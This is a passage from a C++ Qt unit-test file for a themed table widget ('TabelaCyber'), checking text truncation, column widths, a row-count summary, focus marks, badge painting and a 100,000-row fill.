                                            .arg(t.texto(l, c), mostrado)
                                            .arg(t.columnWidth(c));
                    QVERIFY2(t.textoCortado(l, c) == (mostrado != t.texto(l, c)), qPrintable(diz));
                    QVERIFY2(t.dicaDoTexto(l, c).contains(t.texto(l, c)) == t.textoCortado(l, c), qPrintable(diz));
                }
        }
        // At its floor: room for kLetrasLegiveis letters and the "…"; every
        // part kept reads, and the rows read apart.
        QVERIFY(t.columnWidth(0) >= QFontMetrics(t.font()).horizontalAdvance(
                    QString(TabelaCyber::kLetrasLegiveis, QLatin1Char('n')) + QChar(0x2026)));
        QSet<QString> vistos;
        for (int l = 0; l < t.rowCount(); ++l) {
            const QString mostrado = t.textoNaCelula(l, 0);
            QVERIFY2(t.textoCortado(l, 0), qPrintable(mostrado));
            QVERIFY2(partesLegiveis(mostrado, t.texto(l, 0)),
                     qPrintable(QStringLiteral("\"%1\" em %2 px").arg(mostrado).arg(t.columnWidth(0))));
            vistos.insert(mostrado);
        }
        QCOMPARE(vistos.size(), textos.size());
    }

    // A column sized outside the kit (by hand, or by a screen's own width,
    // resize mode or cap) is no longer the kit's: what tells a table that
    // keeps widths of its own.
    void larguraForaDoKit_data()
    {
        QTest::addColumn<QString>("como");
        QTest::addColumn<bool>("doKit");
        QTest::newRow("só o tipo") << QStringLiteral("tipo") << true;
        QTest::newRow("largura à mão") << QStringLiteral("largura") << false;
        QTest::newRow("modo fixo") << QStringLiteral("fixo") << false;
        QTest::newRow("esticada") << QStringLiteral("esticada") << false;
        QTest::newRow("teto do cabeçalho") << QStringLiteral("teto") << false;
    }
    void larguraForaDoKit()
    {
        QFETCH(QString, como);
        QFETCH(bool, doKit);
        TabelaCyber t;
        t.setColumnCount(3);
        t.definirAcoes(2, [](int) {
            return QList<AcaoDaLinha>{
                AcaoDaLinha::icone(QStringLiteral("remover"), QStringLiteral("esta linha"), true, [] {})};
        });
        t.resize(800, 300);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        t.preencherEmLote(linhasDaTabela(5));
        QCoreApplication::processEvents();
        QHeaderView* cabecalho = t.horizontalHeader();
        if (como == QLatin1String("tipo"))
            t.definirTipoDaColuna(1, TipoDeColuna::Comentario);
        else if (como == QLatin1String("largura"))
            cabecalho->resizeSection(1, 200);
        else if (como == QLatin1String("fixo"))
            cabecalho->setSectionResizeMode(1, QHeaderView::Fixed);
        else if (como == QLatin1String("esticada"))
            cabecalho->setSectionResizeMode(1, QHeaderView::Stretch);
        else
            cabecalho->setMaximumSectionSize(180);
        QCOMPARE(t.larguraDoKit(1), doKit);
        if (como != QLatin1String("teto")) // a cap holds for every column
            QVERIFY(t.larguraDoKit(2));    // the actions, as wide as they are
        QVERIFY(!t.larguraDoKit(3));       // no such column
    }

    // A line that counts a table's rows speaks of the rows it shows: after
    // each fill, and nothing while none show (reading, a failed read after
    // a change emptied it, a long list let go while its screen is left).
    void resumoSegueATabela()
    {
        TabelaCyber t;
        t.setColumnCount(2);
        Rotulo resumo(QString(), 12, Rotulo::Texto);
        t.definirResumo(&resumo, [](int linhas) { return QStringLiteral("%1 linha(s).").arg(linhas); });
        QCOMPARE(resumo.texto(), QString()); // reading
        t.preencherEmLote(linhasDaTabela(10));
        QCOMPARE(resumo.texto(), QStringLiteral("10 linha(s)."));
        // A failed reload over the rows keeps them, and their count, said
        // to be the last read's.
        t.marcarFalhaDeLeitura(QStringLiteral("ocupado"));
        QCOMPARE(resumo.texto(), QStringLiteral("10 linha(s). Lista da última leitura: a nova falhou."));
        // Emptied for a read that then fails.
        t.limparLendo();
        QCOMPARE(resumo.texto(), QString());
        t.marcarFalhaDeLeitura(QStringLiteral("ocupado"));
        QCOMPARE(resumo.texto(), QString());
        QCOMPARE(t.mensagemMostrada(), QStringLiteral("ocupado"));
        // A good read with no rows: its count.
        t.preencherEmLote({});
        QCOMPARE(resumo.texto(), QStringLiteral("0 linha(s)."));
        // A long list let go while its screen is left.
        t.soltarAoSair(5);
        t.preencherEmLote(linhasDaTabela(8));
        QCOMPARE(resumo.texto(), QStringLiteral("8 linha(s)."));
        QVERIFY(t.telaDeixada());
        QCOMPARE(resumo.texto(), QString());
    }

    // A reload of the same rows keeps the widths the columns have; a column
    // widened by hand keeps its width whatever the rows.
    void larguraMantidaNaRecarga()
    {
        TabelaCyber t;
        zuna::tabelaEmLote::formatar(&t, {QStringLiteral("NOME"), QStringLiteral("ENDEREÇO"), QStringLiteral("TTL")},
                                     1);
        t.resize(900, 300);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        t.horizontalHeader()->resizeSection(2, 250); // widened by hand
        zuna::tabelaEmLote::preencher(&t, linhasDaTabela(5, QStringLiteral("registro")), 1);
        const int primeira = t.columnWidth(0);
        t.limparLendo();
        zuna::tabelaEmLote::preencher(&t, linhasDaTabela(5, QStringLiteral("registro")), 1);
        QCOMPARE(t.columnWidth(0), primeira);
        QCOMPARE(t.columnWidth(2), 250);
        zuna::tabelaEmLote::preencher(&t, linhasDaTabela(5, QStringLiteral("r")), 1);
        QCOMPARE(t.columnWidth(2), 250);
    }

    // With the keyboard's focus the table draws a mark, in every theme: the
    // view framed and the current row outlined.
    void marcaDeFoco_data()
    {
        QTest::addColumn<int>("variante");
        QTest::newRow("neon") << int(Tema::Neon);
        QTest::newRow("escuro") << int(Tema::Escuro);
        QTest::newRow("claro") << int(Tema::Claro);
    }
    void marcaDeFoco()
    {
        QFETCH(int, variante);
        Tema::instancia()->definirVariante(Tema::Variante(variante));
        QWidget janela;
        auto* caixa = new QVBoxLayout(&janela);
        auto* outro = new QLineEdit;
        Contas contas;
        caixa->addWidget(outro);
        caixa->addWidget(&contas.tabela);
        janela.resize(700, 400);
        janela.show();
        QVERIFY(QTest::qWaitForWindowExposed(&janela));
        QApplication::setActiveWindow(&janela);
        outro->setFocus();
        QTRY_VERIFY(outro->hasFocus());
        const QImage semFoco = contas.tabela.grab().toImage();
        contas.tabela.setFocus(Qt::TabFocusReason);
        QTRY_VERIFY(contas.tabela.hasFocus());
        const QImage comFoco = contas.tabela.grab().toImage();
        QVERIFY(comFoco != semFoco);
        // The current row is marked where the keyboard is, apart from the
        // selection: moving it moves the mark.
        contas.tabela.clearSelection();
        contas.tabela.selectionModel()->setCurrentIndex(contas.tabela.model()->index(0, 0),
                                                        QItemSelectionModel::NoUpdate);
        const QRect linha0 = contas.tabela.visualRect(contas.tabela.model()->index(0, 0));
        const QImage naPrimeira = contas.tabela.viewport()->grab(QRect(0, linha0.top(), 60, linha0.height())).toImage();
        contas.tabela.selectionModel()->setCurrentIndex(contas.tabela.model()->index(1, 0),
                                                        QItemSelectionModel::NoUpdate);
        QVERIFY(contas.tabela.viewport()->grab(QRect(0, linha0.top(), 60, linha0.height())).toImage() != naPrimeira);
        outro->setFocus();
        QTRY_VERIFY(!contas.tabela.hasFocus());
        contas.tabela.selectionModel()->setCurrentIndex(QModelIndex(), QItemSelectionModel::NoUpdate);
        QTRY_COMPARE(contas.tabela.grab().toImage(), semFoco);
    }

    void seloPintado()
    {
        auto montar = [](bool comSelo) {
            auto* t = new TabelaCyber;
            t->setColumnCount(2);
            t->resize(400, 200);
            if (comSelo)
                t->definirSelos(1, [](int) {
                    return QList<SeloDaCelula>{{QStringLiteral("NO AR"), Selo::Ok, QString()}};
                });
            LinhaDaTabela so;
            so.textos = {QStringLiteral("eth0")}; // no text beside the badge
            t->preencherEmLote({so});
            t->show();
            return std::unique_ptr<TabelaCyber>(t);
        };
        const auto com = montar(true);
        const auto sem = montar(false);
        QVERIFY(QTest::qWaitForWindowExposed(com.get()));
        QVERIFY(QTest::qWaitForWindowExposed(sem.get()));
        const QRect celula = com->visualRect(com->model()->index(0, 1));
        const QSize tamanho = Selo::tamanhoPara(QStringLiteral("NO AR"));
        const QRect lugar(celula.left() + 9, celula.top() + (celula.height() - tamanho.height()) / 2, tamanho.width(),
                          tamanho.height());
        QImage esperado = sem->viewport()->grab(lugar).toImage().convertToFormat(QImage::Format_ARGB32_Premultiplied);
        {
            QPainter p(&esperado);
            Selo::pintar(p, QRect(QPoint(0, 0), tamanho), QStringLiteral("NO AR"), Selo::Ok);
        }
        const QImage pintado =
            com->viewport()->grab(lugar).toImage().convertToFormat(QImage::Format_ARGB32_Premultiplied);
        QCOMPARE(pintado, esperado);
        QCOMPARE(com->model()->index(0, 1).data(Qt::AccessibleTextRole).toString(), QStringLiteral("NO AR"));
    }
};

// The 100 000-row table runs on its own (CTest runs it beside the kit's
// other table tests): its measuring steps are many, each a turn of the event
// loop, and on a busy machine each turn waits for the processor.
class TesteTabelaCyberCemMilLinhas : public QObject {
    Q_OBJECT
private slots:
    // 100 000 rows: the fill is one model reset, the fill and the paint that
    // follows ask for the badges and actions of the rows in view only (as
    // many as with 30 rows); the rows are then measured in steps once the
    // event loop is back, each row once; a refill that keeps the selection
    // (found by key, far down the list) looks each key up once. Counted, not
    // timed: how many rows one step measures depends on the machine's speed,
    // so nothing here counts a step; the time these take is bench/zuna-tabela's.
    void cemMilLinhas()
    {
        constexpr int kLinhas = 100000;
        TabelaCyber t;
        t.setColumnCount(4);
        t.resize(900, 600);
        int pedidosDeSelos = 0;
        int pedidosDeAcoes = 0;
        int pedidosDeChave = 0;
        // How many times each row's badges were asked for, and how many
        // distinct rows were.
        QList<int> vezesDaLinha(kLinhas, 0);
        int linhasPedidas = 0;
        t.definirSelos(2, [&](int linha) {
            ++pedidosDeSelos;
            if (linha >= 0 && linha < vezesDaLinha.size() && vezesDaLinha[linha]++ == 0)
                ++linhasPedidas;
            return QList<SeloDaCelula>{{linha % 2 ? QStringLiteral("FORA") : QStringLiteral("NO AR"),
                                        linha % 2 ? Selo::Fraco : Selo::Ok, QString()}};
        });
        t.definirAcoes(3, [&pedidosDeAcoes](int) {
            ++pedidosDeAcoes;
            return QList<AcaoDaLinha>{
                AcaoDaLinha::icone(QStringLiteral("editar"), QStringLiteral("esta"), true, [] {}),
                AcaoDaLinha::icone(QStringLiteral("remover"), QStringLiteral("esta"), true, [] {})};
        });
        t.definirChaveDaLinha([&t, &pedidosDeChave](int linha) {
            ++pedidosDeChave;
            return t.texto(linha, 0);
        });
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        // The steps that measure what the screen set up before the fill.
        QTest::qWait(0);
        QSignalSpy reinicios(t.model(), &QAbstractItemModel::modelReset);
        QSignalSpy insercoes(t.model(), &QAbstractItemModel::rowsInserted);
        QSignalSpy remocoes(t.model(), &QAbstractItemModel::rowsRemoved);
        // What a fill and the paint that follows ask of the providers, before
        // the event loop runs a measuring step: a screenful's worth whatever
        // the table holds.
        const auto preencherEPintar = [&](QList<LinhaDaTabela> linhas) {
            pedidosDeSelos = pedidosDeAcoes = 0;
            reinicios.clear();
            insercoes.clear();
            remocoes.clear();
            t.preencherEmLote(std::move(linhas));
            t.viewport()->repaint();
            return pedidosDeSelos + pedidosDeAcoes;
        };
        int pedidosComPoucas = 0;
        for (int vez = 0; vez < 3; ++vez) {
            pedidosComPoucas = qMax(pedidosComPoucas, preencherEPintar(linhasDaTabela(28 + vez)));
            QTest::qWait(0);
        }
        QVERIFY(pedidosComPoucas > 0);

        // A first read, then a refill of the same size.
        for (int vez = 0; vez < 2; ++vez) {
            const int pedidos = preencherEPintar(linhasDaTabela(kLinhas));
            QCOMPARE(reinicios.size(), 1);
            QCOMPARE(insercoes.size(), 0);
            QCOMPARE(remocoes.size(), 0);
            QVERIFY2(
                pedidos <= 2 * pedidosComPoucas,
                qPrintable(QStringLiteral("%1 pedidos às linhas (30 linhas: %2)").arg(pedidos).arg(pedidosComPoucas)));

            // The steps then measure every row, each once: a row out of view
            // (no paint asks for it) is asked for exactly once.
            vezesDaLinha.fill(0);
            linhasPedidas = 0;
            // Bound by CTest's limit on this test alone: on a busy machine the
            // steps wait for the processor, not for anything the table does.
            QTRY_COMPARE_WITH_TIMEOUT(linhasPedidas, kLinhas, 840000);
            QTest::qWait(0);
            for (int linha = 1000; linha < kLinhas; ++linha)
                QVERIFY2(
                    vezesDaLinha.at(linha) == 1,
                    qPrintable(QStringLiteral("linha %1 medida %2 vez(es)").arg(linha).arg(vezesDaLinha.at(linha))));
        }
        QCOMPARE(t.rowCount(), kLinhas);
        QCOMPARE(t.texto(kLinhas - 1, 0), QStringLiteral("l99999"));

        // The last row is reachable and its actions act.
        t.selecionarLinha(kLinhas - 2);
        t.scrollTo(t.model()->index(kLinhas - 2, 0));
        QVERIFY(!t.retanguloDaAcao(kLinhas - 2, QStringLiteral("remover")).isEmpty());

        // A refill with one row fewer at the top: the selection follows its row.
        QList<LinhaDaTabela> outra = linhasDaTabela(kLinhas - 1, QStringLiteral("l"), 1);
        pedidosDeChave = 0;
        t.preencherEmLote(std::move(outra));
        QCOMPARE(t.linhaSelecionada(), kLinhas - 3);
        QCOMPARE(t.texto(t.linhaSelecionada(), 0), QStringLiteral("l99998"));
        QVERIFY2(pedidosDeChave <= kLinhas, qPrintable(QString::number(pedidosDeChave)));
    }
};

ZUNA_TESTE_MAIN(tst_tabela_cyber, TesteTabelaCyber)
ZUNA_TESTE_MAIN(tst_tabela_cyber_cem_mil_linhas, TesteTabelaCyberCemMilLinhas)
#include "tst_tabela_cyber.moc"
